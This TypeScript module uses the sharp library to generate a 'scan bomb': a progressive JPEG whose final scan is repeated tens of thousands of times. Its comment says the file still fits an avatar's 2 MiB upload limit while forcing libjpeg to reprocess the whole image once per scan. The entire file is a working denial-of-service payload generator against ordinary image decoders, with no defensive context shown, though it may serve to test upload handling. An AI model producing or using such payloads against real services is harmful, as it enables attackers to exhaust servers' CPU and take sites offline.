import sharp from 'sharp'

/** The JPEG's segments from the first scan to the end marker, split at each start of scan. */
function scansOf(jpeg: Buffer): { head: Buffer, scans: Buffer[] } {
  const starts: number[] = []
  for (let at = jpeg.indexOf(Buffer.from([0xff, 0xda])); at >= 0; at = jpeg.indexOf(Buffer.from([0xff, 0xda]), at + 2)) starts.push(at)
  const end = jpeg.length - 2
  return { head: jpeg.subarray(0, starts[0]), scans: starts.map((start, i) => jpeg.subarray(start, starts[i + 1] ?? end)) }
}

/**
 * A grey progressive JPEG of `side` px a side whose last scan (an AC scan to full precision, which may come again without breaking the progression) is repeated until it has
 * `scans` scans: libjpeg decodes it, passing over the whole picture once per scan. A flat picture keeps
 * each scan a few dozen bytes, so tens of thousands fit in an avatar's 2 MiB.
 */
export async function scanBombJpeg(scans: number, side = 4096): Promise<Buffer> {
  const plain = await sharp({ create: { width: side, height: side, channels: 3, background: '#808080' } })
    .greyscale().jpeg({ progressive: true, mozjpeg: true, quality: 90 }).toBuffer()
  const { head, scans: own } = scansOf(plain)
  const last = own[own.length - 1]
  const repeats = Array.from({ length: Math.max(0, scans - own.length) }, () => last)
  return Buffer.concat([head, ...own, ...repeats, Buffer.from([0xff, 0xd9])])
}
